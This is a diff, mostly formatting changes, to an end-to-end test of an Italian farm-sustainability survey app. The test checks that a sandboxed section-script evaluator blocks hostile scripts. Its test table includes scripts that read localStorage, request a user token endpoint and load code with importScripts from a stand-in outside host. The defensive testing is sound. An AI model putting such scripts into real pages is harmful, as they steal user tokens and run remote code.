@@ -5,7 +5,16 @@
 import { beforeAll, describe, expect, it } from 'vitest';
 import type { Page } from 'playwright-core';
 import { openPage, readSettings, useServerAndBrowser } from './harness';
-import { finalise, openHome, openSchemaList, signInAsParticipant, startSchema, tapBack, tapStep, WITH_POSITION } from './participate';
+import {
+  finalise,
+  openHome,
+  openSchemaList,
+  signInAsParticipant,
+  startSchema,
+  tapBack,
+  tapStep,
+  WITH_POSITION,
+} from './participate';
 import { sheetsGone, waitForAddress } from './taps';
 import { smallTouchTargets } from './touch';
 
@@ -22,10 +31,18 @@ const SCRIPTS: [string, string, string][] = [
   ['Memoria senza limite', 'var a = []; while (true) a.push({ n: a.length });', TOO_BIG],
   ['Il telefono', 'return { message: localStorage.getItem("solcora_valdoria") };', FAILED],
   ['La rete', 'fetch("/api/userplus/token"); return { message: "inviato" };', FAILED],
-  ['La rete per altra via', 'var x = new XMLHttpRequest(); x.open("GET", "/api/userplus/token"); x.send(); return { message: "inviato" };', FAILED],
+  [
+    'La rete per altra via',
+    'var x = new XMLHttpRequest(); x.open("GET", "/api/userplus/token"); x.send(); return { message: "inviato" };',
+    FAILED,
+  ],
   ['Lo schermo', 'document.body.innerHTML = ""; return { message: "fatto" };', FAILED],
   ['La finestra', 'window.location.hash = "#tools"; return { message: "spostato" };', FAILED],
-  ['Fuori dal suo recinto', 'postMessage(json); importScripts("https://scripts.elsewhere.example/x.js"); return { message: "uscito" };', FAILED],
+  [
+    'Fuori dal suo recinto',
+    'postMessage(json); importScripts("https://scripts.elsewhere.example/x.js"); return { message: "uscito" };',
+    FAILED,
+  ],
   ['Nessun oggetto', 'return 5;', FAILED],
   ['Un messaggio', 'return { message: "Nella prima sezione: " + json.conteggio_0 + "." };', 'Nella prima sezione: 1.'],
 ];
@@ -40,7 +57,9 @@ beforeAll(() => {
     function_pre: script,
   }));
   env.server.app.db
-    .prepare('INSERT INTO participatory_schema (id_survey_schema, id_crop, crop_name, name, schema, weight) VALUES (?, 3, ?, ?, ?, 99)')
+    .prepare(
+      'INSERT INTO participatory_schema (id_survey_schema, id_crop, crop_name, name, schema, weight) VALUES (?, 3, ?, ?, ?, 99)',
+    )
     .run(SCRIPT_SCHEMA, 'Olivo', 'Prova degli script', JSON.stringify({ sections }));
 });
 
@@ -55,7 +74,10 @@ async function choose(page: Page, field: string, label: string): Promise<void> {
   await sheetsGone(page);
 }
 
-const ticked = (page: Page) => page.locator('[data-form-field="pratiche"] input[type="checkbox"]').evaluateAll((boxes) => boxes.filter((b) => (b as HTMLInputElement).checked).map((b) => b.id));
+const ticked = (page: Page) =>
+  page
+    .locator('[data-form-field="pratiche"] input[type="checkbox"]')
+    .evaluateAll((boxes) => boxes.filter((b) => (b as HTMLInputElement).checked).map((b) => b.id));
 
 describe('survey sections', () => {
   it('a scored questionnaire keeps its answers and ticks and shows the score out of 10', async () => {
@@ -70,7 +92,10 @@ describe('survey sections', () => {
     expect(await smallTouchTargets(page, { within: '#app_content' })).toEqual([]);
     await tapStep(page, 'avanti');
     // The sustainability questions of the step, none chosen yet.
-    await expect(page.locator('.block-title').allInnerTexts()).resolves.toEqual(['Lavorazione del terreno', 'Gestione inerbimento']);
+    await expect(page.locator('.block-title').allInnerTexts()).resolves.toEqual([
+      'Lavorazione del terreno',
+      'Gestione inerbimento',
+    ]);
     expect(await page.locator('#app_content input[type="radio"]:checked').count()).toBe(0);
     await page.locator('label.item-radio', { hasText: 'Non lo lavoro' }).tap();
     await page.locator('label.item-radio', { hasText: 'Cover-crops' }).tap();
@@ -90,8 +115,14 @@ describe('survey sections', () => {
     await expect(page.locator('#score_heading').innerText()).resolves.toBe('Hai totalizzato 9 punti su 10.');
     const [record] = surveys(await readSettings(page), '12', 1);
     expect(record).toMatchObject({
-      irrigazione: 'goccia', gestione_suolo: 'inerbito', difesa: 'integrata', lavorazione: 'non_lo_lavoro', inerbimento: 'cover-crops',
-      pratiche: ['sovescio', 'siepi'], weights: { irrigazione: 4, gestione_suolo: 3, difesa: 2 }, step: 4,
+      irrigazione: 'goccia',
+      gestione_suolo: 'inerbito',
+      difesa: 'integrata',
+      lavorazione: 'non_lo_lavoro',
+      inerbimento: 'cover-crops',
+      pratiche: ['sovescio', 'siepi'],
+      weights: { irrigazione: 4, gestione_suolo: 3, difesa: 2 },
+      step: 4,
     });
     await page.locator('#salva_survey').tap();
     await waitForAddress(page, 'partecipa');
@@ -135,19 +166,30 @@ describe('survey sections', () => {
     for (let i = 0; i < SCRIPTS.length; i++) {
       const [title, , expected] = SCRIPTS[i];
       await expect(page.locator('.section-title').innerText()).resolves.toBe(title);
-      await page.waitForFunction((text) => document.getElementById('section_body')?.textContent?.includes(text), expected.split('\n\n').pop()!, { timeout: 20_000 });
+      await page.waitForFunction(
+        (text) => document.getElementById('section_body')?.textContent?.includes(text),
+        expected.split('\n\n').pop()!,
+        { timeout: 20_000 },
+      );
       seen.push([title, (await page.locator('#section_body').innerText()).trim()]);
       // The form works after the script, whatever the script did.
       await page.locator(`[data-form-field="conteggio_${i}"] input`).fill(String(i === SCRIPTS.length - 1 ? 7 : i + 1));
       if (i < SCRIPTS.length - 1) await tapStep(page, 'avanti');
     }
-    expect(seen).toEqual(SCRIPTS.map(([title, , expected]) => [title, expected.startsWith(ERROR_TEXT) ? `Corpo della sezione\n\n${expected}` : expected]));
+    expect(seen).toEqual(
+      SCRIPTS.map(([title, , expected]) => [
+        title,
+        expected.startsWith(ERROR_TEXT) ? `Corpo della sezione\n\n${expected}` : expected,
+      ]),
+    );
     // Nothing outside the evaluator was touched, and the body's markup ran nothing.
     expect(await page.locator('#menu_button, #back_button').count()).toBe(1);
     expect(await page.evaluate(() => (window as unknown as { hacked?: boolean }).hacked)).toBeUndefined();
     await finalise(page);
     const [record] = surveys(await readSettings(page), '12', SCRIPT_SCHEMA);
-    expect(record).toMatchObject(Object.fromEntries(SCRIPTS.map((_s, i) => [`conteggio_${i}`, String(i === SCRIPTS.length - 1 ? 7 : i + 1)])));
+    expect(record).toMatchObject(
+      Object.fromEntries(SCRIPTS.map((_s, i) => [`conteggio_${i}`, String(i === SCRIPTS.length - 1 ? 7 : i + 1)])),
+    );
     expect(errors).toEqual([]);
     await context.close();
   });
